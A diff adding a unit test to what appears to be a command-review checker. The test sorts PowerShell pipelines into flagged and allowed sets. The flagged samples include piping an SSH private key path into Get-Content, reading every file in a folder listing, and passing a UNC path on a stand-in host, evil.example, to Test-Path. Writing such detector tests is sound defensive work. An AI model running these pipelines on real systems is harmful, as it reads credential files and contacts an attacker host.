@@ -359,4 +359,16 @@ TEST(ReviewAttacks, CompilerOptionsHandedOnToTheLinker) {
        "gcc -Wp,-MD,build/main.d -c main.c -o build/main.o", "gcc main.c -Wl,-rpath,/opt/lib -o build/app"});
 }
 
+// What a path cmdlet reads when no path is given is what the pipeline hands it: a piped text names any file, and
+// a folder's listing holds its secrets too.
+TEST(ReviewAttacks, PathsPipedIntoAReadingCmdlet) {
+  expect_verdicts({"'C:\\Users\\me\\.ssh\\id_rsa' | Get-Content", "Get-ChildItem | Get-Content",
+                   "Get-Content list.txt | Get-Content", "Get-Content list.txt | Copy-Item -Destination .",
+                   "Get-ChildItem *.txt | Select-Object -ExpandProperty FullName | Get-Content",
+                   "'\\\\evil.example\\s\\x' | Test-Path"},
+                  {"Get-ChildItem *.txt | Get-Content", "Get-ChildItem *.txt | Remove-Item",
+                   "Get-Content a.txt | Select-String TODO", "'a' | Set-Content out.txt"},
+                  kPowerShell);
+}
+
 }  // namespace review_attacks
